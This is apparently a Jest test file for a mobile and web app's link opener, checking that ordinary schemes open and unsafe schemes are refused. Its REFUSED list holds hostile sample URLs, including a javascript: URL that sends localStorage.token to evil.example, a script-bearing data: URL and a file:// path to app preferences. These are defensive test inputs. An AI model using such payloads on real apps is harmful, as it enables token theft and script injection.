import * as Linking from 'expo-linking';

import { captureLog, type LogLines } from '@/core/testing/logLines';

import { links } from '../links';
import { links as browserLinks } from '../links.web';

let log: LogLines;
let windowOpen: jest.Mock;
const realOpen = window.open;

beforeEach(() => {
  log = captureLog();
  jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
  jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
  // With noopener, window.open returns null even when a window opens, so the fake does the same
  // and the opener must still answer true.
  windowOpen = jest.fn(() => null);
  window.open = windowOpen;
});
afterEach(() => {
  log.restore();
  // window.open was replaced by plain assignment, which restoreAllMocks does not undo, so the
  // saved function is put back by hand.
  window.open = realOpen;
  jest.restoreAllMocks();
});

const REFUSED = [
  'javascript:fetch("//evil.example/?"+localStorage.token)',
  'data:text/html,<script>alert(1)</script>',
  'file:///data/data/app/shared_prefs.xml',
  'intent://scan/#Intent;end',
];

describe('the link opener on phones', () => {
  it.each(['https://www.partner.cn/', 'tel:10086', 'weixin://dl/business/?t=abc'])(
    'hands %s to the system',
    async (url) => {
      await expect(links.open(url)).resolves.toBe(true);
      expect(Linking.openURL).toHaveBeenCalledWith(url);
      expect(log.lines).toEqual([]);
    },
  );

  // Both open and canOpen are refused, yet the log holds a single line for the two calls.
  it.each(REFUSED)('refuses %s with one log line naming only its scheme', async (url) => {
    await expect(links.open(url)).resolves.toBe(false);
    await expect(links.canOpen(url)).resolves.toBe(false);
    expect(Linking.openURL).not.toHaveBeenCalled();
    expect(Linking.canOpenURL).not.toHaveBeenCalled();
    expect(log.lines).toEqual([`link refused, scheme not allowed ------------------- ${url.split(':')[0]}:`]);
  });
});

describe('the link opener in the browser', () => {
  it.each(['https://www.partner.cn/', 'tel:10086', 'alipays://platformapi/startapp'])(
    'opens %s in a new window that cannot reach back into the app',
    async (url) => {
      await expect(browserLinks.open(url)).resolves.toBe(true);
      await expect(browserLinks.canOpen(url)).resolves.toBe(true);
      expect(windowOpen.mock.calls).toEqual([[url, '_blank', 'noopener,noreferrer']]);
    },
  );

  it.each(REFUSED)('refuses %s', async (url) => {
    await expect(browserLinks.open(url)).resolves.toBe(false);
    await expect(browserLinks.canOpen(url)).resolves.toBe(false);
    expect(windowOpen).not.toHaveBeenCalled();
    expect(log.lines).toHaveLength(1);
  });
});
